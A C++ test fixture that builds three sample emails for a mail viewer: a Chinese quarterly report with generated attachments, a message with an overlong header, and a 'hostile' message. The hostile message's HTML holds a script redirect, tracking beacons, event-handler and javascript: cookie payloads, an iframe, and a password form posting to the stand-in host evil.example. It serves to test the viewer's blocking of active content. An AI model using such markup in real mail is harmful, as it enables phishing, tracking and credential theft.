// Builds the viewer's fixture messages as real RFC 822 data (the builder) and reads them back
// (the parser), so their part trees are what a server's would be.
#include "app/UI/Mail_Nav/internal/MailViewerFixture.h"

#include "app/UI/Mail_Nav/engine/JTMailCore2Database.h"
#include "app/UI/Mail_Nav/internal/MailScreenFixture.h"

#include "platform/foundation/Log.h"
#include "platform/mail/MessageBuilder.h"
#include "platform/mail/MessageParser.h"
#include "platform/ui/GraphicsContext.h"
#include "platform/ui/Image.h"

#include <cmath>

namespace mailviewerfixture {

namespace {

constexpr const char* kFolder = "INBOX";
// The other two messages are dated from this one, one and two hours earlier, so the report is the
// newest of the three.
constexpr std::int64_t kDate = 1798729500;  // 2026-12-31 23:05 in Beijing

std::string logoPng()
{
    ui::ImageContext context({ 160, 60 }, 1.0, false);
    auto& g = context.context();
    g.fillRoundedRect({ 0, 0, 160, 60 }, 8, ui::Color::rgb(59, 160, 237));
    g.fillEllipse({ 12, 12, 36, 36 }, ui::Color::white());
    g.fillRect({ 60, 18, 86, 8 }, ui::Color::white());
    g.fillRect({ 60, 34, 60, 8 }, ui::Color::rgb(220, 236, 252));
    auto png = context.makeImage()->encodePNG();
    // A failed encoding gives an empty picture rather than an error, and the message is still
    // built.
    return png ? std::string(png->begin(), png->end()) : std::string();
}

// One second of a 440 Hz tone, 8 kHz mono 16-bit.
std::string recordingWav()
{
    const std::uint32_t samples = 8000;
    std::string out;
    // Writes the lowest byte first, as WAV asks. For example put(8000, 4) takes 0x1F40 and appends
    // 40 1F 00 00.
    auto put = [&](std::uint32_t v, int bytes) {
        for (int i = 0; i < bytes; ++i)
            out += static_cast<char>((v >> (8 * i)) & 0xFF);
    };
    out += "RIFF";
    // The RIFF size counts everything after its own field: 36 header bytes plus 8000 samples of 2
    // bytes give 16036, for a file of 16044 bytes.
    put(36 + samples * 2, 4);
    out += "WAVEfmt ";
    // The format chunk is 16 bytes long: PCM, one channel, 8000 samples a second, 16000 bytes a
    // second, 2 bytes a frame, 16 bits a sample. The rates and sizes depend on each other, so
    // change them together.
    put(16, 4);
    put(1, 2);
    put(1, 2);
    put(8000, 4);
    put(16000, 4);
    put(2, 2);
    put(16, 2);
    out += "data";
    put(samples * 2, 4);
    // The cast to an unsigned 16-bit value keeps the two's complement bits of negative samples. At
    // i = 14 the sine gives about -5952.7, cut to -5952, which is 0xE8C0 and is written as C0 E8.
    // The 440 cycles fill the 8000 samples exactly, so the tone ends on a whole cycle.
    for (std::uint32_t i = 0; i < samples; ++i)
        put(static_cast<std::uint16_t>(static_cast<std::int16_t>(
                6000 * std::sin(2 * 3.14159265358979 * 440 * i / 8000.0))),
            2);
    return out;
}

mail::Address person(const char* name, const char* mailbox)
{
    return { name, mailbox };
}

mail::MessageBuilder report()
{
    mail::MessageBuilder b;
    b.header.messageID = "report-9001@orbalt.test";
    b.header.date = kDate;
    b.header.subject = "季度报告";
    b.header.from = person("Alice", "alice@orbalt.test");
    b.header.to = { person("", "bob@orbalt.test"), person("Carol Wang", "carol@orbalt.test") };
    b.header.cc = { person("Dave", "dave@orbalt.test") };
    b.htmlBody = "<p>Bob，你好：</p><p>附件是本季度的报告和周五会议的录音，数据表请下载后查看。"
                 "</p><p><img src=\"cid:logo@orbalt.test\" alt=\"Orbalt\"></p>"
                 "<blockquote>上次会议：请各部门在月底前提交季度总结。</blockquote>"
                 "<p>Alice</p>";
    // The content ID has to match the cid: address in the HTML above, and store() looks the
    // picture up by the same text.
    b.relatedAttachments.push_back(
        { "logo.png", "image/png", logoPng(), "logo@orbalt.test", true });
    b.attachments.push_back({ "季度报告.pdf", "application/pdf",
        "%PDF-1.4\n1 0 obj << /Type /Catalog >> endobj\ntrailer << /Root 1 0 R >>\n%%EOF\n", "",
        false });
    b.attachments.push_back({ "会议录音.wav", "audio/wav", recordingWav(), "", false });
    // The content is 307200 filler bytes and no real sheet. store() recognises this part by its
    // file name, so a new name here has to be changed there too.
    b.attachments.push_back(
        { "数据.xlsx", "application/vnd.openxmlformats-officedocument.spreadsheetml.sheet",
            std::string(300 * 1024, 'x'), "", false });
    return b;
}

// Nine recipients and six copies fill the header. The copies differ in name but share one mailbox,
// so the mailbox alone does not tell them apart.
mail::MessageBuilder longHeader()
{
    mail::MessageBuilder b;
    b.header.messageID = "meeting-9002@orbalt.test";
    b.header.date = kDate - 3600;
    b.header.subject = "全体员工大会安排以及各部门需要提前准备的材料清单（请于周五前回复）";
    b.header.from = person("行政部 王芳", "wangfang@orbalt.test");
    for (const char* name :
        { "bob", "alice", "carol", "dave", "erin", "frank", "grace", "heidi", "ivan" })
        b.header.to.push_back(person("", (std::string(name) + "@orbalt.test").c_str()));
    for (const char* name :
        { "市场部", "研发中心", "财务部", "人力资源部", "客户服务部", "法务部" })
        b.header.cc.push_back(person(name, "dept@orbalt.test"));
    b.htmlBody = "<p>各位同事：</p><p>下周一上午九点在一楼大厅召开全体员工大会，请各部门负责人"
                 "准备本部门的季度总结（不超过十分钟）。</p>";
    return b;
}

// Gathers active and remote content in one body: refresh, script, style, event handlers, a
// javascript: link, a frame and a form, next to one ordinary web link. The markup is handed to the
// builder just as written.
mail::MessageBuilder hostile()
{
    mail::MessageBuilder b;
    b.header.messageID = "hostile-9003@orbalt.test";
    b.header.date = kDate - 7200;
    b.header.subject = "请查收";
    b.header.from = person("Mallory", "mallory@evil.example");
    b.header.to = { person("", "bob@orbalt.test") };
    b.htmlBody = "<html><head><meta http-equiv=\"refresh\" content=\"0;url=http://evil.example/\">"
                 "<script>document.title='owned';location='http://evil.example/'</script>"
                 "<style>body{background:url(http://evil.example/track.png)}</style></head><body>"
                 "<p style=\"background-image:url(http://evil.example/css.png)\">您的账户需要验证，"
                 "请点击下面的链接。</p>"
                 "<img src=\"http://evil.example/pixel.png\" alt=\"[远程图片未加载]\" "
                 "onerror=\"alert(1)\" onload=\"alert(2)\">"
                 "<p><a href=\"javascript:alert(document.cookie)\">立即验证</a></p>"
                 "<p><a href=\"https://www.orbalt.test/help\">帮助中心</a></p>"
                 "<iframe src=\"http://evil.example/frame\" width=\"300\" height=\"200\"></iframe>"
                 "<form action=\"http://evil.example/login\"><input name=\"password\"></form>"
                 "</body></html>";
    return b;
}

// A message in the three forms the callers need: the list entry, the raw bytes for the body cache,
// and the parser for parts and rendering. store() and recordingPath() use the part pointers only
// while the Built they came from is in scope.
struct Built {
    mail::ImapMessage message;
    std::string data;
    std::optional<mail::MessageParser> parser;
};

// Picks a builder by UID, turns it into raw data and parses that data again. The header and part
// tree are taken from the parser, so they describe the very bytes that store() writes.
std::optional<Built> build(std::uint32_t uid)
{
    mail::MessageBuilder builder;
    switch (uid) {
    case kReportUid:
        builder = report();
        break;
    case kLongHeaderUid:
        builder = longHeader();
        break;
    case kHostileUid:
        builder = hostile();
        break;
    // A UID outside the three has no message, so message() answers nullopt for it as well.
    default:
        return std::nullopt;
    }
    Built built;
    built.data = builder.data();
    auto parsed = mail::MessageParser::parse(built.data);
    if (!parsed.ok())
        return std::nullopt;
    built.parser = std::move(parsed.value());
    built.message.uid = uid;
    // Gives 1, 2 and 3 for UIDs 9001 to 9003. The switch above has already turned away other UIDs,
    // so the subtraction cannot wrap below zero.
    built.message.sequenceNumber = uid - 9000;
    built.message.uidValidity = mailfixture::kUidValidity;
    built.message.flags = mail::MessageFlagSeen;
    built.message.size = static_cast<std::uint32_t>(built.data.size());
    built.message.header = built.parser->header();
    built.message.mainPart = built.parser->mainPart();
    return built;
}

}  // namespace

std::optional<mail::ImapMessage> message(std::uint32_t uid)
{
    auto built = build(uid);
    if (!built)
        return std::nullopt;
    return built->message;
}

// Needs the account that prepare() stores, as openStore() finds the cache through it. A message
// that cannot be built ends the loop with false, and those written before it stay in the cache.
bool store()
{
    auto cache = mailfixture::openStore();
    if (!cache)
        return false;
    (void)cache->updateUidValidity(kFolder, mailfixture::kUidValidity);
    for (std::uint32_t uid : { kReportUid, kLongHeaderUid, kHostileUid }) {
        auto built = build(uid);
        if (!built) {
            foundation::logWarning("mail", "a fixture message could not be built");
            return false;
        }
        cache->insertMessages(kFolder, { built->message });
        cache->insertBody(mailcache::BodyKind::Message, kFolder, uid, built->data);
        // Large messages are opened from their rendering, as the engine keeps it.
        cache->insertBody(
            mailcache::BodyKind::Html, kFolder, uid, built->parser->htmlBodyRendering());
        // Every part but the sheet is stored: the viewer offers "打开" for them, the download
        // button for the sheet.
        std::vector<const mail::Part*> parts = built->parser->attachments();
        // The picture belongs to the HTML body, so it is looked up by content ID and added to the
        // list by hand. Messages without it add nothing.
        if (const mail::Part* logo = built->parser->mainPart().partForContentID("logo@orbalt.test"))
            parts.push_back(logo);
        for (const mail::Part* part : parts) {
            // A part without decoded data is skipped too, which also guards the dereference below.
            if (part->filename == "数据.xlsx" || !part->data)
                continue;
            (void)cache->saveAttachment(
                kFolder, mailfixture::kUidValidity, uid, part->partID, part->filename, *part->data);
        }
    }
    return true;
}

std::optional<std::string> recordingPath()
{
    // Builds the report again to learn the recording's part ID. The cache is asked with the same
    // folder, UIDVALIDITY, UID, part ID and file name that store() saved under, so a change to one
    // of these has to be made in both places.
    auto built = build(kReportUid);
    auto cache = mailfixture::openStore();
    if (!built || !cache)
        return std::nullopt;
    for (const mail::Part* part : built->parser->attachments()) {
        if (part->filename == "会议录音.wav")
            return cache->attachment(
                kFolder, mailfixture::kUidValidity, kReportUid, part->partID, part->filename);
    }
    return std::nullopt;
}

}  // namespace mailviewerfixture
